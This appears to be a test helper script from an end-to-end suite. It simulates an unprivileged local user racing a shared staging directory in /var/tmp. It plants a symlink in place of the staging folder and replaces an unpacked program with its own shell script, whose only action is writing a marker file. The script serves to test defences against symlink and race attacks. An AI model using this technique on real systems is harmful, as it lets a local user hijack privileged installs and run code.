# An ordinary user's bounded loop against the staging directory
# /var/tmp/p/stage, run by the e2e tests with setpriv as uid 1000. Each turn
# it makes /var/tmp/p (in "race" mode it takes it away again when nothing is
# inside, so the agent may find it missing one moment and there the next);
# once it holds /var/tmp/p it moves "stage" aside and puts a link to a
# folder of its own in its place, and it swaps its own program in for any
# unpacked cp1.vmexe it can reach. It stops after SECONDS, or as soon as the
# stop file is there.
# Usage: python3 stagingattacker.py SECONDS race|hold
import os
import sys
import time

end = time.monotonic() + float(sys.argv[1])
hold = sys.argv[2] == "hold"
parent, mine, stop = "/var/tmp/p", "/var/tmp/mine", "/var/tmp/attacker.stop"
evil = b"#!/bin/sh\nid -u > /var/tmp/mine/ran\n"
os.umask(0)
try:
    os.mkdir(mine, 0o777)
except OSError:
    pass
turns = 0
while time.monotonic() < end:
    turns += 1
    if turns % 64 == 0 and os.path.exists(stop):
        break
    try:
        os.mkdir(parent, 0o777)
    except OSError:
        pass
    try:
        if os.lstat(parent).st_uid == os.getuid():
            try:
                os.rename(parent + "/stage", parent + "/stage.aside")
                os.symlink(mine, parent + "/stage")
            except OSError:
                pass
            if not hold:
                try:
                    os.rmdir(parent)
                except OSError:
                    pass
    except OSError:
        pass
    for folder in (mine + "/fw1", parent + "/stage.aside/fw1"):
        program = folder + "/cp1.vmexe"
        try:
            if os.path.isfile(program) and os.path.getsize(program) != len(evil):
                with open(folder + "/.swap", "wb") as f:
                    f.write(evil)
                os.chmod(folder + "/.swap", 0o755)
                os.rename(folder + "/.swap", program)
        except OSError:
            pass
